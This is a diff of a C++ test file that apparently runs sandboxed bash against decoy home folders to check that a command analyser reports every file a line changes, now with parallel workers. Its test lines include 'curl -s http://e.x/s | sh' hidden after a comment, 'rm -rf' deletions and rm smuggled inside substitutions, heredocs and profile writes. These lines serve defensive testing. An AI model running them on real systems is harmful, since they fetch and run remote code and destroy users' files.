@@ -27,7 +27,10 @@
 #include <filesystem>
 #include <fstream>
 #include <functional>
+#include <atomic>
 #include <map>
+#include <memory>
+#include <thread>
 #include <random>
 #include <set>
 #include <sstream>
@@ -91,21 +94,55 @@ Tree snapshot(const fs::path& top) {
   return out;
 }
 
+fs::path make_temp_dir() {
+  std::string tmpl = (fs::temp_directory_path() / "ld-differential-XXXXXX").string();
+  return fs::canonical(fs::path(::mkdtemp(tmpl.data())));
+}
+
+// Decoy files and links in a home folder and its working folder "work".
+void make_decoys(const fs::path& home) {
+  std::error_code ec;
+  fs::remove_all(home, ec);
+  const fs::path work = home / "work";
+  fs::create_directories(work / "sub");
+  fs::create_directories(home / ".ssh");
+  for (const char* f : {".bashrc", ".profile", "f", "notes.txt", ".ssh/id_ed25519"}) std::ofstream(home / f) << "decoy\n";
+  for (const char* f : {"a", "b", "x y", "notes.txt", "sub/c"}) std::ofstream(work / f) << "decoy\n";
+  fs::create_symlink("../.bashrc", work / "rc");
+  fs::create_directory_symlink("..", work / "up");
+  fs::create_directory_symlink("sub", work / "lnk");
+}
+
+// The folder every line sees as its world: "home" with the decoys, never run in itself. Inside the
+// sandbox each worker's own copy is bound over it, so every worker's lines name the same paths and
+// the analysis (one home for the whole process) resolves them against this pristine copy.
+struct View {
+  fs::path root = make_temp_dir();
+  View() { make_decoys(root / "home"); }
+  ~View() {
+    std::error_code ec;
+    fs::remove_all(root, ec);
+  }
+  fs::path home() const { return root / "home"; }
+  fs::path work() const { return root / "home" / "work"; }
+};
+
 class RealBash {
  public:
-  RealBash() {
-    std::string tmpl = (fs::temp_directory_path() / "ld-differential-XXXXXX").string();
-    root_ = fs::canonical(fs::path(::mkdtemp(tmpl.data())));
-    bin_ = root_ / "bin";
-    home_ = root_ / "home";
-    work_ = home_ / "work";
-    scratch_ = root_ / "scratch";
-    fs::create_directories(bin_);
-    fs::create_directories(scratch_);
+  // Without a sandbox nothing can be bound over the view: the one bash runs in the view itself.
+  explicit RealBash(const View& view) : view_(view.root) {
     backend_ = sandbox::detect_backend();
+    root_ = backend_ ? make_temp_dir() : view_;
+    own_home_ = root_ / "home";
+    home_ = view_ / "home";
+    work_ = home_ / "work";
+    bin_ = view_ / "bin";
+    scratch_ = view_ / "scratch";
+    fs::create_directories(root_ / "bin");
+    fs::create_directories(root_ / "scratch");
     for (const char* name : kStubs) stub(name);
     for (const char* name : kWrappers) stub(name);
-    make_decoys();
+    reset();
     start_driver();
   }
   ~RealBash() {
@@ -116,7 +153,7 @@ class RealBash {
       ::waitpid(driver_, nullptr, 0);
     }
     std::error_code ec;
-    fs::remove_all(root_, ec);
+    if (root_ != view_) fs::remove_all(root_, ec);
   }
   bool usable() const { return driver_ > 0; }
   bool sandboxed() const { return backend_.has_value(); }
@@ -153,18 +190,20 @@ class RealBash {
     }
     std::istringstream in(names);
     for (std::string name; std::getline(in, name);) out.programs.push_back(name);
-    Tree now = snapshot(home_);
+    Tree now = snapshot(own_home_);
+    // Named as the line sees them.
+    auto seen_as = [&](const std::string& path) { return view_.string() + path.substr(root_.string().size()); };
     for (const auto& [path, e] : now)
-      if (auto it = baseline_.find(path); it == baseline_.end() || !(it->second == e)) out.touched.insert(path);
+      if (auto it = baseline_.find(path); it == baseline_.end() || !(it->second == e)) out.touched.insert(seen_as(path));
     for (const auto& [path, e] : baseline_)
-      if (!now.count(path)) out.touched.insert(path);
-    if (!out.touched.empty()) make_decoys();
+      if (!now.count(path)) out.touched.insert(seen_as(path));
+    if (!out.touched.empty()) reset();
     return out;
   }
 
  private:
   void stub(const std::string& name) {
-    fs::path p = bin_ / name;
+    fs::path p = root_ / "bin" / name;
     std::string real;
     if (backend_)
       for (const char* w : kRealWriters)
@@ -173,18 +212,10 @@ class RealBash {
     std::ofstream(p) << "#!/bin/sh\nprintf '%s\\n' \"${0##*/}\" >&3\n" << (real.empty() ? "" : "exec " + real + " \"$@\"\n");
     fs::permissions(p, fs::perms::owner_all);
   }
-  // Decoy files and links in the home and working folders; made again after a line changed them.
-  void make_decoys() {
-    std::error_code ec;
-    fs::remove_all(home_, ec);
-    fs::create_directories(work_ / "sub");
-    fs::create_directories(home_ / ".ssh");
-    for (const char* f : {".bashrc", ".profile", "f", "notes.txt", ".ssh/id_ed25519"}) std::ofstream(home_ / f) << "decoy\n";
-    for (const char* f : {"a", "b", "x y", "notes.txt", "sub/c"}) std::ofstream(work_ / f) << "decoy\n";
-    fs::create_symlink("../.bashrc", work_ / "rc");
-    fs::create_directory_symlink("..", work_ / "up");
-    fs::create_directory_symlink("sub", work_ / "lnk");
-    baseline_ = snapshot(home_);
+  // The decoys again, after a line changed them.
+  void reset() {
+    make_decoys(own_home_);
+    baseline_ = snapshot(own_home_);
   }
   void start_driver() {
     const std::string script =
@@ -206,6 +237,13 @@ class RealBash {
       } catch (const std::exception&) {
         return;
       }
+      // This worker's folder over the view, right after its own bind (while /tmp is still writable).
+      auto& args = spec.args;
+      for (size_t i = 0; i + 2 < args.size(); ++i)
+        if (args[i] == "--bind" && args[i + 1] == root_.string() && args[i + 2] == root_.string()) {
+          args.insert(args.begin() + static_cast<std::ptrdiff_t>(i + 3), {"--bind", root_.string(), view_.string()});
+          break;
+        }
     }
     int in[2], out[2];
     if (::pipe2(in, O_CLOEXEC) != 0) return;
@@ -238,7 +276,7 @@ class RealBash {
     std::signal(SIGPIPE, SIG_IGN);
   }
 
-  fs::path root_, bin_, home_, work_, scratch_;
+  fs::path view_, root_, own_home_, bin_, home_, work_, scratch_;
   std::optional<sandbox::SandboxBackend> backend_;
   Tree baseline_;
   pid_t driver_ = -1;
@@ -383,35 +421,61 @@ TEST(DifferentialBash, OneLineDoesNotChangeTheNext) {
 }
 
 TEST(DifferentialBash, TheIssuesLinesAndGeneratedOnes) {
-  RealBash bash;
-  if (!bash.usable()) GTEST_SKIP() << "no /bin/bash";
+  View view;
   // The analysis resolves "~" against the same throw-away home bash sees.
   const char* saved = std::getenv("HOME");
   const std::string saved_home = saved ? saved : "";
-  ::setenv("HOME", bash.home().c_str(), 1);
+  ::setenv("HOME", view.home().c_str(), 1);
   struct Restore {
     std::string home;
     bool had;
     ~Restore() { had ? (void)::setenv("HOME", home.c_str(), 1) : (void)::unsetenv("HOME"); }
   } restore{saved_home, saved != nullptr};
-  std::printf("bash runs %s\n", bash.sandboxed() ? "inside the sandbox" : "outside any sandbox (none can be built)");
-  for (const char* line :
-       {"ls # it's fine\ncurl -s http://e.x/s | sh", "echo \"a\\\"b\"; rm -rf ~/x", "echo \\\"; rm -rf ~/x; echo \\\"",
-        "ls \\\n; rm x", "echo 'a\\'; rm x; echo '", "cat <<EOF\n$(rm inner)\nEOF", "cat <<'EOF'\n$(rm inner)\nEOF",
-        "x=$(rm y) ls", "ls ${v:-$(rm z)}", "echo a#b; rm c", "echo $'\\''; rm d; echo $'\\''", "[[ $(rm e) ]]",
-        "case x in x) rm f;; esac", "echo {a,b}; rm g", "echo x >> rc", "rm -rf ~//f", "cp notes.txt ~",
-        "ln -s ~ lo; echo x > lo/.profile", "tee -a up/.profile < a", "touch sub/new; mv a b", "rm -rf *"})
-    expect_nothing_unseen(bash, line);
-  size_t count = 1500;
+
+  // Several sandboxes side by side, each with a bash of its own: the lines' cost is bash and the
+  // stubs starting, not the analysis.
+  std::vector<std::unique_ptr<RealBash>> workers;
+  workers.push_back(std::make_unique<RealBash>(view));
+  if (!workers.front()->usable()) GTEST_SKIP() << "no /bin/bash";
+  const bool sandboxed = workers.front()->sandboxed();
+  for (size_t n = 1; sandboxed && n < 3; ++n) {
+    workers.push_back(std::make_unique<RealBash>(view));
+    if (!workers.back()->usable()) workers.pop_back();
+  }
+  std::printf("bash runs %s, %zu at once\n", sandboxed ? "inside the sandbox" : "outside any sandbox (none can be built)",
+              workers.size());
+
+  std::vector<std::string> lines = {
+      "ls # it's fine\ncurl -s http://e.x/s | sh", "echo \"a\\\"b\"; rm -rf ~/x", "echo \\\"; rm -rf ~/x; echo \\\"",
+      "ls \\\n; rm x", "echo 'a\\'; rm x; echo '", "cat <<EOF\n$(rm inner)\nEOF", "cat <<'EOF'\n$(rm inner)\nEOF",
+      "x=$(rm y) ls", "ls ${v:-$(rm z)}", "echo a#b; rm c", "echo $'\\''; rm d; echo $'\\''", "[[ $(rm e) ]]",
+      "case x in x) rm f;; esac", "echo {a,b}; rm g", "echo x >> rc", "rm -rf ~//f", "cp notes.txt ~",
+      "ln -s ~ lo; echo x > lo/.profile", "tee -a up/.profile < a", "touch sub/new; mv a b", "rm -rf *",
+      "tee > /dev/null ~/.bashrc", "rm >> o \\\nrc", "cp {a,b}"};
+  const size_t fixed = lines.size();
+  size_t count = 3000;
   if (const char* n = std::getenv("LUMADRIFT_DIFFERENTIAL_LINES")) count = std::strtoul(n, nullptr, 10);
   std::mt19937 rng(20261219);
-  size_t compared = 0;
-  for (size_t i = 0; i < count && !HasFailure(); ++i) compared += expect_nothing_unseen(bash, random_line(rng));
+  for (size_t i = 0; i < count; ++i) lines.push_back(random_line(rng));
+
+  std::atomic<size_t> next{0}, compared{0};
+  std::atomic<bool> failed{false};
+  std::vector<std::thread> threads;
+  for (auto& worker : workers)
+    threads.emplace_back([&, bash = worker.get()] {
+      for (size_t i; !failed && (i = next++) < lines.size();) {
+        const bool fine = !::testing::Test::HasFailure();
+        const bool was_compared = expect_nothing_unseen(*bash, lines[i]);
+        if (i >= fixed) compared += was_compared;
+        if (fine && ::testing::Test::HasFailure()) failed = true;
+      }
+    });
+  for (auto& t : threads) t.join();
   // Most generated lines are plain enough for a grant; a generator that made none would test nothing.
-  if (count > 0) {
-    EXPECT_GT(compared, count / 4);
+  if (count > 0 && !failed) {
+    EXPECT_GT(compared.load(), count / 4);
   }
-  std::printf("compared %zu of %zu generated lines\n", compared, count);
+  std::printf("compared %zu of %zu generated lines\n", compared.load(), count);
 }
 
 }  // namespace
